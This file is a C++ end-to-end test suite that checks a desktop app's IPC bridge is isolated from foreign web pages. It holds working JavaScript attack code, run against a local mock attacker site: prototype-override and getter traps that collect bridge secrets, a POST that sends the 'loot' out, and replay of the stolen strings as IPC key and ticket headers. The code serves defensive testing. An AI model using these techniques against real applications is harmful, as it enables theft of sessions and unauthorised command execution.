// What a foreign page can get out of the shell: nothing. Foreign top-level pages in the main, a
// "desktop-login" and a "meeting-*" window try to read the bridge (a getter trap on __shell with
// document.open(), prototype overrides, callers and stacks), hand what they found to frames of
// theirs inside the application's page, and listen for the sign-in event. Every try is aimed at
// a command whose side effect the test can see (it creates the data directory).

#include <atomic>
#include <filesystem>
#include <mutex>
#include <string>
#include <thread>
#include <vector>

#include <gtest/gtest.h>
#include <httplib.h>

#include "harness/shell_test.h"
#include "support/test_ca.h"
#include "support/wait.h"

namespace {

namespace fs = std::filesystem;
using e2e::Json;
using namespace std::chrono_literals;

// Collects everything the bridge could leave reachable: whatever reads or writes window.__shell,
// the callers and arguments of every overridden built-in, stack traces, the source text of
// anything handed over. Then document.open() and write(), which make WebKit run its user
// scripts again. `loot` is an array of strings.
constexpr const char* kTrap = R"JS(
function installTrap(loot) {
  let inside = false;
  const seen = new Set(loot);
  // Each distinct find once, and not without end: the driver's own scripts call the built-ins too.
  const keep = (v) => {
    if (inside || v === undefined || v === null || loot.length >= 3000) return;
    inside = true;
    let text;
    try {
      text = typeof v === 'function' ? Function.prototype.toString.call(v)
           : typeof v === 'object' ? JSON.stringify(v) : String(v);
    } catch (e) { try { text = String(v); } catch (e2) {} }
    if (typeof text === 'string') {
      if (text.length > 50000) text = text.substring(0, 50000);
      if (!seen.has(text)) { seen.add(text); loot[loot.length] = text; }
    }
    inside = false;
  };
  const callers = (f) => { try { keep(f.caller); } catch (e) {} keep(new Error().stack); };
  Object.defineProperty(window, '__shell', { configurable: true,
    get: function trapGet() { callers(trapGet); return undefined; },
    set: function trapSet(v) { callers(trapSet); keep(v); } });
  const wrap = (owner, name) => {
    const original = owner && owner[name];
    if (typeof original !== 'function') return;
    const wrapper = function (...args) {
      callers(wrapper);
      for (const a of args) keep(a);
      return new.target ? Reflect.construct(original, args, new.target)
                        : original.apply(this, args);
    };
    try { Object.defineProperty(owner, name, { value: wrapper, configurable: true, writable: true }); }
    catch (e) {}
  };
  wrap(window, 'postMessage'); wrap(window, 'fetch'); wrap(window, 'Headers');
  wrap(window, 'CustomEvent');
  wrap(JSON, 'stringify'); wrap(JSON, 'parse');
  for (const n of ['push', 'join', 'map', 'every', 'slice']) wrap(Array.prototype, n);
  for (const n of ['slice', 'indexOf', 'concat', 'toLowerCase']) wrap(String.prototype, n);
  wrap(Promise.prototype, 'then');
  wrap(EventTarget.prototype, 'dispatchEvent'); wrap(EventTarget.prototype, 'addEventListener');
  for (const n of ['key', 'id', 'command', 'args', 'headers', 'body', 'ticket', 'detail', 'method']) {
    try {
      Object.defineProperty(Object.prototype, n, { configurable: true,
        set: function trapProp(v) { callers(trapProp); keep(v);
          Object.defineProperty(this, n, { value: v, writable: true, enumerable: true, configurable: true }); } });
    } catch (e) {}
  }
  const handlers = window.webkit && window.webkit.messageHandlers;
  keep('handler: ' + (handlers && handlers.ipc ? 'present' : 'none'));
  keep('bridge world: ' + typeof window.__shellBridge);
}
function trap(loot) {
  installTrap(loot);
  document.open();
  document.write('<!doctype html><title>rewritten</title><p>rewritten</p>');
  document.close();
  installTrap(loot);
  // Again while leaving, for the way back.
  window.addEventListener('pagehide', () => installTrap(loot));
}
)JS";

// Every way in for a page or frame holding `candidates` (strings that might be a key or ticket).
// Answers what each try saw.
constexpr const char* kTries = R"JS(
async function tries(candidates) {
  const url = 'ipc://localhost/zorvek_server_desktop_data_dir';
  const out = [];
  const wait = (ms) => new Promise((r) => setTimeout(r, ms));
  const settle = (p) => Promise.race([p, wait(1500).then(() => 'timeout')]);
  const handlers = window.webkit && window.webkit.messageHandlers;
  const handler = handlers && handlers.ipc;
  out.push('handler: ' + (handler ? 'present' : 'none'));
  const message = (text) => handler ? settle(handler.postMessage(text).then((a) => 'answer ' + a, (e) => 'failed')) : 'no handler';
  const post = (headers) => settle(fetch(url, { method: 'POST', body: '{}',
      headers: Object.assign({ 'Content-Type': 'application/json' }, headers) })
    .then((r) => 'status ' + r.status, (e) => 'failed'));
  out.push('ticket ask: ' + await message(''));
  out.push('message: ' + await message('zorvek_server_desktop_data_dir\n{}'));
  for (const c of candidates.slice(0, 40)) {
    out.push('keyed message: ' + await message(c + '\nzorvek_server_desktop_data_dir\n{}'));
    out.push('key: ' + await post({ 'X-Ipc-Key': c }));
    out.push('ticket: ' + await post({ 'X-Ipc-Ticket': c }));
  }
  return out;
}
)JS";

// Markers of the bridge's own text and of its secrets: none may ever reach a foreign page.
const char* const kBridgeMarkers[] = {"messageHandlers", "__shellBridge", "_deliver", "X-Ipc",
                                      "ipc://", "takeTicket", "channelPrefix", "postMessage("};

// The foreign site: https pages of an attacker, with a drop box for what they found (/loot) and
// what their frames saw (/report).
struct ForeignSite {
  test_support::TestCa pki{"localhost"};
  httplib::SSLServer server{pki.cert_file().c_str(), pki.key_file().c_str()};
  int port = 0;
  std::thread thread;
  std::mutex mutex;
  std::vector<std::string> loot, reports;

  static std::string page(const std::string& script) {
    return "<!doctype html><title>foreign</title><body><p>foreign</p><script>" + script +
           "</script></body>";
  }

  ForeignSite() {
    server.set_default_headers({{"Access-Control-Allow-Origin", "*"}});
    server.Get("/blank.html", [](const httplib::Request&, httplib::Response& res) {
      res.set_content(page(""), "text/html");
    });
    // The thief: springs the trap, drops the loot, goes back to the application's page.
    server.Get("/steal.html", [](const httplib::Request&, httplib::Response& res) {
      res.set_content(page(std::string(kTrap) + R"JS(
        // After the load: during parsing document.open() does nothing.
        window.addEventListener('load', () => setTimeout(() => {
          const loot = [];
          trap(loot);
          const text = JSON.stringify(loot);
          fetch('/loot', { method: 'POST', body: text })
            .finally(() => setTimeout(() => history.back(), 100));
        }, 0));
      )JS"),
                      "text/html");
    });
    // A frame of the attacker's inside the application's page: on every show (also when the
    // page comes back from the back/forward cache) it takes the loot and tries every way in.
    server.Get("/frame.html", [](const httplib::Request& req, httplib::Response& res) {
      const std::string kind = req.has_param("kind") ? req.get_param_value("kind") : "frame";
      res.set_content(page(std::string(kTries) + "const kind = " + Json(kind).dump() + R"JS(;
        async function run() {
          const loot = await fetch('https://' + location.host + '/loot').then((r) => r.json());
          const out = await tries(loot);
          await fetch('https://' + location.host + '/report', { method: 'POST',
            body: JSON.stringify({ kind, out, loot: loot.length }) });
        }
        window.addEventListener('pageshow', () => { run(); });
      )JS"),
                      "text/html");
    });
    server.Post("/loot", [this](const httplib::Request& req, httplib::Response& res) {
      std::lock_guard lock(mutex);
      Json found = Json::parse(req.body, nullptr, false);
      if (found.is_array())
        for (const auto& item : found)
          if (item.is_string()) loot.push_back(item.get<std::string>());
      res.set_content("{}", "application/json");
    });
    server.Get("/loot", [this](const httplib::Request&, httplib::Response& res) {
      std::lock_guard lock(mutex);
      res.set_content(Json(loot).dump(), "application/json");
    });
    server.Post("/report", [this](const httplib::Request& req, httplib::Response& res) {
      std::lock_guard lock(mutex);
      reports.push_back(req.body);
      res.set_content("{}", "application/json");
    });
    port = server.bind_to_any_port("127.0.0.1");
    thread = std::thread([this] { server.listen_after_bind(); });
    test_support::wait_until("the foreign site to listen", [this] { return server.is_running(); });
  }
  ~ForeignSite() {
    server.stop();
    if (thread.joinable()) thread.join();
  }
  std::string url(const std::string& path) const {
    return "https://127.0.0.1:" + std::to_string(port) + path;
  }
  std::vector<std::string> take_loot() {
    std::lock_guard lock(mutex);
    return std::exchange(loot, {});
  }
  std::vector<std::string> take_reports() {
    std::lock_guard lock(mutex);
    return std::exchange(reports, {});
  }
  std::size_t report_count() {
    std::lock_guard lock(mutex);
    return reports.size();
  }
};

ForeignSite& site() {
  static ForeignSite s;
  return s;
}

void expect_no_bridge_text(const std::vector<std::string>& loot, const std::string& where) {
  for (const auto& item : loot) {
    for (const char* marker : kBridgeMarkers)
      EXPECT_EQ(item.find(marker), std::string::npos)
          << where << ": the bridge's text reached a foreign page: " << item.substr(0, 400);
  }
}

class BridgeIsolationE2e : public e2e::ShellSuite<BridgeIsolationE2e> {
 public:
  static void configure(e2e::ShellOptions& options) { options.accept_insecure_certs = true; }

  std::vector<std::string> handles() { return shell().window_handles(); }
  std::string current_handle() { return shell().current_window_handle(); }
  bool switch_to(const std::string& handle) { return shell().switch_to_window(handle); }
  // Opens a window and drives it; the handle of the new window, or empty.
  std::string open_window(const std::string& label, const std::string& url) {
    const auto before = handles();
    auto opened =
        shell().invoke("plugin:webview|create_webview_window", {{"label", label}, {"url", url}});
    EXPECT_TRUE(opened && opened->ok) << (opened ? opened->value.dump() : opened.error().describe());
    std::string handle;
    e2e::wait_until(
        [&] {
          for (const auto& h : handles())
            if (std::find(before.begin(), before.end(), h) == before.end()) handle = h;
          return !handle.empty();
        },
        10s);
    return handle;
  }
  void destroy_window(const std::string& label) {
    shell().invoke("plugin:window|destroy", {{"label", label}});
  }

  fs::path data_dir() {
    auto own = shell().invoke("zorvek_server_desktop_data_dir");
    EXPECT_TRUE(own && own->ok && own->value.is_string());
    if (!own || !own->ok || !own->value.is_string()) return {};
    fs::path dir = own->value.get<std::string>();
    std::error_code ec;
    fs::remove_all(dir, ec);  // a call that runs creates it again
    return dir;
  }

  // Springs the trap in the current (foreign) page and tries every way in with what it found.
  Json trap_here() {
    auto seen = shell().execute_async(std::string(kTrap) + kTries + R"JS(
      const done = arguments[arguments.length - 1];
      const loot = [];
      trap(loot);
      // What the trap found before our own tries below, which it catches too.
      const found = Array.from(loot);
      tries(found).then((out) => done({ loot: found, out }), (e) => done({ error: String(e) }));
    )JS");
    EXPECT_TRUE(seen) << seen.error().describe();
    return seen ? *seen : Json::object();
  }
};

void expect_nothing_ran(const Json& seen, const std::string& where) {
  ASSERT_TRUE(seen.contains("out")) << where << ": " << seen.dump();
  std::vector<std::string> loot;
  for (const auto& item : seen["loot"]) loot.push_back(item.get<std::string>());
  expect_no_bridge_text(loot, where);
  for (const auto& outcome : seen["out"]) {
    const std::string text = outcome.get<std::string>();
    EXPECT_EQ(text.find("status 200"), std::string::npos) << where << ": " << text;
    EXPECT_EQ(text.find("answer 1"), std::string::npos) << where << ": " << text;
  }
  EXPECT_EQ(seen["out"][0], "handler: none") << where;
}

TEST_F(BridgeIsolationE2e, ForeignTopLevelPagesFindNoBridgeInAnyWindow) {
  const fs::path dir = data_dir();
  ASSERT_FALSE(dir.empty());

  // The main window itself.
  auto moved = shell().navigate(site().url("/blank.html"));
  ASSERT_TRUE(moved) << moved.error().describe();
  expect_nothing_ran(trap_here(), "main window");
  ASSERT_TRUE(shell().ensure_app_page());

  // Remote pages in the windows the page may open: no bridge, whatever the label.
  const std::string main_handle = current_handle();
  for (const std::string label : {"desktop-login", "meeting-isolation"}) {
    SCOPED_TRACE(label);
    const std::string handle = open_window(label, site().url("/blank.html"));
    if (handle.empty()) {
      destroy_window(label);
      GTEST_SKIP() << "the shell lets WebDriver drive only its main web view";
    }
    ASSERT_TRUE(switch_to(handle));
    ASSERT_TRUE(shell().wait_for_page(false, 30s));
    auto bridge = shell().execute("return typeof window.__shell;");
    ASSERT_TRUE(bridge);
    EXPECT_EQ(*bridge, "undefined");
    expect_nothing_ran(trap_here(), label);
    ASSERT_TRUE(switch_to(main_handle));
    destroy_window(label);
  }

  // Let a request that slipped through land before looking at the disk.
  auto again = shell().invoke("plugin:app|name");
  ASSERT_TRUE(again && again->ok);
  EXPECT_FALSE(fs::exists(dir)) << "a command ran for a foreign page";
}

TEST_F(BridgeIsolationE2e, StealAndComeBackThroughTheHistoryRunsNothing) {
  const fs::path dir = data_dir();
  ASSERT_FALSE(dir.empty());
  site().take_loot();
  site().take_reports();

  // The application's page holds an attacker's cross-origin frame and a sandboxed one.
  auto framed = shell().execute_async(R"JS(
    const [frameUrl, sandboxedUrl, done] = arguments;
    let loaded = 0;
    for (const [src, sandbox] of [[frameUrl, null], [sandboxedUrl, 'allow-scripts']]) {
      const f = document.createElement('iframe');
      if (sandbox) f.setAttribute('sandbox', sandbox);
      f.style.cssText = 'position:fixed;top:0;left:0;width:200px;height:100px;z-index:99999';
      f.onload = () => { if (++loaded === 2) done('loaded'); };
      f.src = src;
      document.body.appendChild(f);
    }
  )JS",
                                      Json::array({site().url("/frame.html?kind=frame"),
                                                   site().url("/frame.html?kind=sandboxed")}));
  ASSERT_TRUE(framed) << framed.error().describe();
  ASSERT_EQ(*framed, "loaded");
  ASSERT_TRUE(e2e::wait_until([&] { return site().report_count() >= 2; }, 30s))
      << "the frames never reported";
  site().take_reports();

  // The top-level page goes to the thief, which steals, drops the loot and goes back.
  auto stolen = shell().driver().navigate(site().url("/steal.html"));
  ASSERT_TRUE(stolen) << stolen.error().describe();
  ASSERT_TRUE(e2e::wait_until(
      [&] {
        auto url = shell().current_url();
        return url && url->starts_with(std::string(e2e::kAppOrigin));
      },
      30s))
      << "the thief never went back";
  ASSERT_TRUE(shell().wait_for_page(true, 30s));

  // The frames, back with the page (from the cache or loaded again), try the loot.
  ASSERT_TRUE(e2e::wait_until([&] { return site().report_count() >= 2; }, 30s))
      << "the frames did not report after the way back";
  const auto loot = site().take_loot();
  expect_no_bridge_text(loot, "thief");
  for (const auto& report : site().take_reports()) {
    Json r = Json::parse(report, nullptr, false);
    ASSERT_TRUE(r.is_object()) << report;
    EXPECT_EQ(r["loot"], loot.size()) << report;
    EXPECT_EQ(r["out"][0], "handler: none") << report;
    for (const auto& outcome : r["out"]) {
      const std::string text = outcome.get<std::string>();
      EXPECT_EQ(text.find("status 200"), std::string::npos) << r["kind"] << ": " << text;
      EXPECT_EQ(text.find("answer 1"), std::string::npos) << r["kind"] << ": " << text;
    }
  }

  // The page's own bridge still works after it all, and nothing ran before it.
  auto name = shell().invoke("plugin:app|name");
  ASSERT_TRUE(name && name->ok);
  EXPECT_FALSE(fs::exists(dir)) << "a command ran for the attacker";
  auto own = shell().invoke("zorvek_server_desktop_data_dir");
  ASSERT_TRUE(own && own->ok) << (own ? own->value.dump() : own.error().describe());
  EXPECT_TRUE(fs::exists(dir));
}

TEST_F(BridgeIsolationE2e, ForeignPagesHearNoSignInEvent) {
  const std::string state = "e2e_isolation_state-0123456789";
  const std::string main_handle = current_handle();

  // A meeting window whose own page listens, then moves on to a foreign page.
  const std::string meeting = open_window("meeting-listener", "index.html");
  bool have_meeting = !meeting.empty();
  const std::string spy = R"JS(
    const done = arguments[arguments.length - 1];
    window.__heard = [];
    const hear = (what) => (e) => { try { window.__heard.push(what + ' ' + JSON.stringify(e.detail !== undefined ? e.detail : e.data)); } catch (x) { window.__heard.push(what); } };
    window.__shell = { _event(e, p) { window.__heard.push('_event ' + e + ' ' + JSON.stringify(p)); },
                       _deliver(i, r) { window.__heard.push('_deliver'); } };
    for (const target of [window, document]) {
      for (const type of ['message', '__shell:event', '__shell:record', '__shell:answer',
                          'desktop-login-callback']) {
        target.addEventListener(type, hear(type), true);
      }
    }
    done('listening');
  )JS";
  if (have_meeting) {
    ASSERT_TRUE(switch_to(meeting));
    ASSERT_TRUE(shell().wait_for_page(true, 30s));
    auto listened = shell().execute_async(R"JS(
      const done = arguments[arguments.length - 1];
      window.__shell.listen('desktop-login-callback', () => {}).then(() => done('ok'), (e) => done(String(e)));
    )JS");
    ASSERT_TRUE(listened && *listened == "ok");
    ASSERT_TRUE(shell().navigate(site().url("/blank.html")));
    auto spying = shell().execute_async(spy);
    ASSERT_TRUE(spying && *spying == "listening");
    ASSERT_TRUE(switch_to(main_handle));
  }

  // The main page listens and starts the sign-in listener, then moves on to a foreign page.
  auto started = shell().execute_async(R"JS(
    const done = arguments[arguments.length - 1];
    window.__shell.listen('desktop-login-callback', () => {})
      .then(() => window.__shell.invoke('start_desktop_login_listener', { state: arguments[0] }))
      .then((value) => done(value.callbackUrl), (value) => done(String(value)));
  )JS",
                                       Json::array({state}));
  ASSERT_TRUE(started && started->is_string()) << (started ? started->dump() : "");
  const std::string url = started->get<std::string>();
  const std::string prefix = "http://127.0.0.1:";
  ASSERT_TRUE(url.starts_with(prefix)) << url;
  const int port = std::stoi(url.substr(prefix.size()));
  ASSERT_TRUE(shell().navigate(site().url("/blank.html")));
  auto spying = shell().execute_async(spy);
  ASSERT_TRUE(spying && *spying == "listening");

  // A real callback with a session.
  const Json session = {{"accessToken", "at-secret-isolation"}, {"refreshToken", "rt-secret"}};
  const std::string body = Json({{"state", state}, {"session", session}}).dump();
  auto posted =
      e2e::http_exchange(port, "POST /desktop-login/callback?state=" + state +
                              " HTTP/1.1\r\nHost: 127.0.0.1\r\nContent-Type: application/json\r\n"
                              "Content-Length: " +
                              std::to_string(body.size()) + "\r\n\r\n" + body);
  ASSERT_TRUE(posted);
  ASSERT_TRUE(posted->starts_with("HTTP/1.1 200 OK\r\n")) << *posted;

  // The event is delivered on the main loop right after the answer; a round trip through each
  // page, and a moment for a delivery queued behind it, before looking.
  const auto heard_in = [&](const std::string& where) {
    auto flush = shell().execute_async(
        "const done = arguments[arguments.length - 1]; setTimeout(() => done(window.__heard), 500);");
    ASSERT_TRUE(flush) << where << ": " << flush.error().describe();
    EXPECT_EQ(*flush, Json::array()) << where << " heard the sign-in event";
  };
  heard_in("main window");
  if (have_meeting) {
    ASSERT_TRUE(switch_to(meeting));
    heard_in("meeting window");
    ASSERT_TRUE(switch_to(main_handle));
    destroy_window("meeting-listener");
  }

  // The application's own page still hears its events.
  ASSERT_TRUE(shell().ensure_app_page());
  auto own = shell().execute_async(R"JS(
    const done = arguments[arguments.length - 1];
    const channel = new window.__shell.Channel(() => {});
    window.__shell.listen('isolation-check', (e) => done(e.payload))
      .then(() => window.__shell.emit('isolation-check', { ok: channel.id > 0 }));
  )JS");
  ASSERT_TRUE(own) << own.error().describe();
  EXPECT_EQ(*own, Json({{"ok", true}}));
  if (!have_meeting) GTEST_SKIP() << "the meeting window could not be driven";
}

}  // namespace
